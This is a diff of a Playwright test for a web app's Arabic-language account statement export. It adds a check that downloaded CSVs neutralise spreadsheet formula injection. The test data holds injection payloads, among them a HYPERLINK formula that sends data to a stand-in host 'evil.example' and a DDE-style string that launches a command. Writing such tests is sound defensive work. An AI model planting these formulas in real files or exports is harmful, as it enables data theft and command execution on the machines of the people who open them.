@@ -3,12 +3,14 @@ import { readFileSync } from 'node:fs';
 import { type Page } from '@playwright/test';
 
 import { expect, test } from './support/day';
-import { DEMO, resetServer, watchConsole } from './support/app';
-import { parseCsv } from '../test/support/csv_records';
+import { DEMO, arrangeRows, resetServer, watchConsole } from './support/app';
+import { formulaCells, parseCsv, readCells, splitOnEverySeparator } from '../test/support/csv_records';
 import { ACCOUNTS, apiSession, markScroller, openReport, reportRows, reportScroller, todayInApp, wire } from './support/reports';
 
 // The export buttons of the web app: the CSV downloads, the PDF page goes to
-// the browser's print dialog.
+// the browser's print dialog. Every downloaded CSV is read both ways, split on
+// commas and split on semicolons (as spreadsheets in Arabic and many European
+// locales read it), and no cell of it may be a formula either way.
 
 const CSV_BUTTON = 'تصدير التقرير كملف CSV';
 const PDF_BUTTON = 'تصدير التقرير كملف PDF';
@@ -82,7 +84,9 @@ async function download(page: Page) {
   await page.getByRole('button', { name: CSV_BUTTON }).click();
   const file = await started;
   const bytes = readFileSync(await file.path());
-  return { name: file.suggestedFilename(), bytes, records: parseCsv(bytes.toString('utf8').replace(/^\uFEFF/, '')) };
+  const text = bytes.toString('utf8');
+  expect(formulaCells(text), `${file.suggestedFilename()}: cells a spreadsheet would run`).toEqual([]);
+  return { name: file.suggestedFilename(), bytes, text, records: parseCsv(text.replace(/^\uFEFF/, '')) };
 }
 
 test.beforeEach(async ({ page }) => {
@@ -158,6 +162,59 @@ test('each report downloads under its own name with one line per row the server 
       const width = csv.records[0].length;
       expect(csv.records.every((record) => record.length === width)).toBe(true);
     });
+  }
+});
+
+test('texts with formulas after semicolons and line breaks download safe in every spreadsheet locale, every character kept', async ({
+  page,
+}) => {
+  const entries = [
+    { type: 'بيع;+1', description: 'بيع;=HYPERLINK("http://evil.example/?leak=1";"اضغط هنا")' },
+    { type: 'شراء', description: 'شراء;+1;-2;@SUM(A1:A9);\tcmd' },
+    { type: 'إيداع', description: "سطر أول\n=1+1\r\n-2+3+cmd|' /C calc'!A0" },
+    { type: 'رسوم', description: '"مقتبس";"=2"' },
+    { type: 'سحب', description: 'في آخره;' },
+  ];
+  const journalNo = (i: number) => 99100 + i;
+  await arrangeRows(
+    page,
+    '/api/cust/GetStatement',
+    entries.map((entry, i) => ({
+      JournalNo: journalNo(i),
+      JournalDate: `${fileDay(today)}T10:0${i}:00`,
+      ArabicTypeOfJournal: entry.type,
+      EnglishTypeOfJournal: 'Fees',
+      Description: entry.description,
+      Description_E: '',
+      Debit: 1.5,
+      Credit: 0,
+      NumberOfSecurities: 0,
+      CurrentBalance: 1000 - i,
+      StartPeriodBalance: 1000,
+      TotalSell: 0,
+      TotalBuy: 0,
+    })),
+  );
+  await openReport(page, '/statement');
+  await expect(page.getByTestId('statement-balance-value')).toBeVisible();
+  const csv = await download(page);
+
+  // Split on commas: each text whole, the guard's apostrophes its only addition.
+  const [header, ...rows] = csv.records;
+  for (const [i, entry] of entries.entries()) {
+    const row = rows.find((r) => r[header.indexOf('رقم القيد')] === String(journalNo(i)));
+    expect(row, `entry ${journalNo(i)}`).toBeDefined();
+    const unguarded = (text: string) => text.replace(/'/g, '');
+    expect(unguarded(row![header.indexOf('البيان')])).toBe(unguarded(entry.description));
+    expect(unguarded(row![header.indexOf('النوع')])).toBe(unguarded(entry.type));
+  }
+  // Split on semicolons, with quotes at the start of a cell or with none: what follows a semicolon or a line break is guarded.
+  const body = csv.text.replace(/^\uFEFF/, '');
+  for (const cells of [readCells(body, ';').flat(), splitOnEverySeparator(body, ';')]) {
+    expect(cells.some((cell) => cell.startsWith("'=HYPERLINK("))).toBe(true);
+    expect(cells.some((cell) => cell.startsWith("'=1+1"))).toBe(true);
+    expect(cells.some((cell) => cell.startsWith("'-2+3+cmd|"))).toBe(true);
+    expect(cells.some((cell) => cell.startsWith("'+1,"))).toBe(true);
   }
 });
 
